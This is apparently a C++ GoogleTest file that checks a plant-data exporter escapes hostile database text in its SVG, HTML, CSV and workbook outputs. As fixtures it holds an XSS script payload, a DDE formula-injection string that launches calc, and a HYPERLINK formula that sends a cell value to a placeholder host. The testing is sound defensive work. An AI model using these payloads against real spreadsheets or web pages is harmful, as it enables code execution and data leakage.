// The plant's texts as a hostile administrator could write them (markup, a
// script, quotes, control characters, spreadsheet formulas) in every output
// that carries them: the SVG parses and runs nothing, the web page shows
// them as text, the CSVs hand no formula to a spreadsheet, the workbooks
// keep them as strings.
#include "ExportProcess.h"
#include "TrendPlant.h"
#include "WorkbookReader.h"

#include <QDir>
#include <QFile>
#include <QProcess>
#include <QStandardPaths>
#include <gtest/gtest.h>
#include <sqlite3.h>

namespace {

using exporttest::Outcome;

const QDate kEnd(2026, 3, 20);

const QString kCompany = QStringLiteral("FRIGORIFICO A & B <script>alert('x')</script> \"LTDA\" \x01 fim");
const QString kLine = QStringLiteral("=HYPERLINK(\"http://x/?\"&A1;\"ok\")");
const QString kChamber = QStringLiteral("+cmd|' /C calc'!A0");
// Destination codes (four characters at most).
const QStringList kCodes{QStringLiteral("=1+1"), QStringLiteral("@SUM"), QStringLiteral("-2+3"),
                         QStringLiteral("\tA<&"), QStringLiteral("\x07<b>")};

void execute(sqlite3 *db, const QString &sql, const QString &text)
{
    sqlite3_stmt *statement = nullptr;
    ASSERT_EQ(sqlite3_prepare_v2(db, sql.toUtf8().constData(), -1, &statement, nullptr), SQLITE_OK) << sqlite3_errmsg(db);
    const QByteArray bytes = text.toUtf8();
    sqlite3_bind_text(statement, 1, bytes.constData(), int(bytes.size()), SQLITE_TRANSIENT);
    EXPECT_EQ(sqlite3_step(statement), SQLITE_DONE) << sqlite3_errmsg(db);
    sqlite3_finalize(statement);
}

// The plant's own texts replaced, as an administrator with write rights could.
void writeHostileTexts(const QString &path)
{
    sqlite3 *db = nullptr;
    ASSERT_EQ(sqlite3_open(path.toUtf8().constData(), &db), SQLITE_OK);
    execute(db, QStringLiteral("UPDATE \"ZARKO_FIS.EMPRESA\" SET RAZAO_SOCIAL = ?1 WHERE CODIGO_EMPRESA = 1"), kCompany);
    execute(db, QStringLiteral("UPDATE \"ZARKO_PCP.LINHA_PRODUCAO\" SET DESCRICAO = ?1 WHERE ID_LINHA_PRODUCAO = 1"), kLine);
    execute(db, QStringLiteral("UPDATE \"ZARKO_MAT.CAMARA\" SET DESCRICAO = ?1"), kChamber);
    for (int i = 0; i < kCodes.size(); ++i)
        execute(db, QStringLiteral("UPDATE \"ZARKO_PEC.DESTINO_ABATE\" SET SIGLA = ?1 WHERE ID_DESTINO_ABATE = %1").arg(i + 1),
                kCodes[i]);
    sqlite3_close(db);
}

QByteArray contentOf(const QString &path)
{
    QFile f(path);
    return f.open(QIODevice::ReadOnly) ? f.readAll() : QByteArray();
}

// The fields of a ';'-separated CSV, unquoted.
QList<QStringList> csvRows(const QString &text)
{
    QList<QStringList> rows;
    QStringList row;
    QString field;
    bool quoted = false;
    for (qsizetype i = 0; i < text.size(); ++i) {
        const QChar c = text[i];
        if (quoted) {
            if (c == u'"' && i + 1 < text.size() && text[i + 1] == u'"')
                field += text[++i];
            else if (c == u'"')
                quoted = false;
            else
                field += c;
        } else if (c == u'"') {
            quoted = true;
        } else if (c == u';') {
            row << field;
            field.clear();
        } else if (c == u'\r' && i + 1 < text.size() && text[i + 1] == u'\n') {
            row << field;
            rows << row;
            row.clear();
            field.clear();
            ++i;
        } else {
            field += c;
        }
    }
    return rows;
}

// Guards against database texts going raw into the SVG (an "&" that no
// parser reads, a script that runs in a browser) and the web page, and
// against spreadsheet formulas passing through the CSVs.
TEST(HostileTexts, EveryOutputCarriesThemAsText)
{
    const exporttest::TrendPlant plant(12, kEnd);
    writeHostileTexts(plant.path());
    QTemporaryDir dir;
    const auto at = [&](const char *name) { return dir.filePath(QString::fromLatin1(name)); };
    const Outcome trend = exporttest::runExporter(
        plant.trendArguments(kEnd.addDays(-11), kEnd)
            + QStringList{"--line", "1", "--svg", at("t.svg"), "--html", at("t.html"), "--csv", at("t.csv"), "--xlsx",
                          at("t.xlsx")},
        plant.environment());
    ASSERT_EQ(trend.exitCode, 0) << trend.err.toStdString();
    const Outcome report = exporttest::runExporter(
        {"--server", plant.path(), "--user", plant.user(), "--company", "1", "--line", "1", "--date",
         kEnd.toString(Qt::ISODate), "--csv", at("R211.csv"), "--xlsx", at("R211.xlsx")},
        plant.environment());
    ASSERT_EQ(report.exitCode, 0) << report.err.toStdString();

    // The SVG is well-formed XML and its texts are escaped.
    const QString xmllint = QStandardPaths::findExecutable(QStringLiteral("xmllint"));
    ASSERT_FALSE(xmllint.isEmpty()) << "xmllint (libxml2-utils) is installed by scripts/install-deps.sh";
    QProcess lint;
    lint.start(xmllint, {"--noout", at("t.svg")});
    ASSERT_TRUE(lint.waitForFinished(60000));
    EXPECT_EQ(lint.exitCode(), 0) << lint.readAllStandardError().toStdString();
    for (const char *page : {"t.svg", "t.html"}) {
        SCOPED_TRACE(page);
        const QByteArray bytes = contentOf(at(page));
        EXPECT_TRUE(bytes.contains("A &amp; B &lt;script&gt;alert(&#39;x&#39;)&lt;/script&gt; &quot;LTDA&quot;"));
        EXPECT_FALSE(bytes.contains("<script>alert")) << "no script of the database's runs";
        EXPECT_FALSE(bytes.contains("<b>"));
        for (const char control : {'\x01', '\x07'})
            EXPECT_FALSE(bytes.contains(control)) << "no control character an XML or HTML page cannot hold";
    }

    // No CSV field a spreadsheet reads as a formula: each such text is
    // neutralised with an apostrophe inside its quotes; numbers stay numbers.
    // (The day's report shows five of the destinations, the trend all.)
    const struct {
        const char *csv;
        QStringList neutralised;
    } csvs[] = {
        {"t.csv", {"\"'=1+1\"", "\"'@SUM\"", "\"'-2+3\"", "\"'\tA<&\""}},
        {"R211.csv", {"\"'@SUM\"", "\"'-2+3\"", "\"'\tA<&\"", "\"'+cmd|' /C calc'!A0\""}},
    };
    for (const auto &[csv, neutralised] : csvs) {
        SCOPED_TRACE(csv);
        const QString text = QString::fromUtf8(contentOf(at(csv)));
        const QList<QStringList> rows = csvRows(text);
        ASSERT_GT(rows.size(), 1);
        int numbers = 0;
        for (const QStringList &row : rows)
            for (const QString &field : row) {
                bool isNumber = false;
                field.toDouble(&isNumber);
                numbers += isNumber ? 1 : 0;
                if (!field.isEmpty() && QStringLiteral("=+-@\t\r").contains(field.front())) {
                    EXPECT_TRUE(isNumber) << "a formula: " << field.toStdString();
                }
            }
        EXPECT_GT(numbers, rows.size()) << "the counts are still plain numbers";
        for (const QString &field : neutralised)
            EXPECT_TRUE(text.contains(field)) << field.toStdString();
    }

    // The workbooks store them as strings, never as formulas.
    for (const char *book : {"t.xlsx", "R211.xlsx"}) {
        SCOPED_TRACE(book);
        const exporttest::Sheet sheet = exporttest::readWorkbook(at(book));
        QStringList texts;
        for (const exporttest::Cell &cell : sheet.cells) {
            EXPECT_FALSE(cell.formula.contains(QStringLiteral("1+1")) || cell.formula.contains(QStringLiteral("2+3"))
                         || cell.formula.contains(QStringLiteral("HYPERLINK")))
                << cell.formula.toStdString();
            if (cell.isText())
                texts << cell.text;
        }
        for (const QString &code : {kCodes[1], kCodes[2]})
            EXPECT_TRUE(texts.contains(code)) << code.toStdString();
    }
}

}  // namespace
